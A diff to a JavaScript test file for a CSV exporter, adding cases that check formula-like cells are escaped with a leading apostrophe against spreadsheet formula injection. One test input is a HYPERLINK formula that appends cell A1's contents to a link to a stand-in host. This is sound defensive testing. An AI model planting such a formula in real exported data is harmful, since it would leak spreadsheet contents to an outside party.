@@ -11,9 +11,29 @@ const rows = [
 describe('CSV export', () => {
   it('quotes every field, doubles quotes, joins lines with LF, no BOM and no final line end; nothing for no rows', () => {
     const bytes = new TextEncoder().encode(QzJsonExport.jsonToCsv(rows));
-    expect(new TextDecoder().decode(bytes)).toBe('"title","Author","notes"\n"Say ""hi"", then go","Doe, Jane","two\nlines"\n"=1+2","",""');
+    expect(new TextDecoder().decode(bytes)).toBe('"title","Author","notes"\n"Say ""hi"", then go","Doe, Jane","two\nlines"\n"\'=1+2","",""');
     expect(bytes[0]).toBe(0x22);
     expect(QzJsonExport.jsonToCsv([])).toBe('');
+  });
+});
+
+describe('CSV export of cells a spreadsheet would run', () => {
+  it.each([
+    ['=HYPERLINK("http://x/?"&A1,"click")', false, '"\'=HYPERLINK(""http://x/?""&A1,""click"")"'],
+    ['+1+1', false, `"'+1+1"`],
+    ['-2+3', false, `"'-2+3"`],
+    ['@SUM(1)', false, `"'@SUM(1)"`],
+    ['\t=1+1', false, `"'\t=1+1"`],
+    ['\r=1+1', false, `"'\r=1+1"`],
+    // An apostrophe of its own before a formula gets one more, which the import takes off again.
+    ["'=1+1", false, `"''=1+1"`],
+    ["'quoted", false, `"'quoted"`],
+    ['a=b', false, '"a=b"'],
+    ['-1,234', true, '"-1,234"'],
+    ['-$12.50', true, '"-$12.50"'],
+    ['-2+3', true, `"'-2+3"`],
+  ])('writes %j (number column: %s) as %s', (text, number, field) => {
+    expect(QzJsonExport.jsonToCsv([{ value: text }], { numberColumns: new Set(number ? ['value'] : []) })).toBe(`"value"\n${field}`);
   });
 });
 
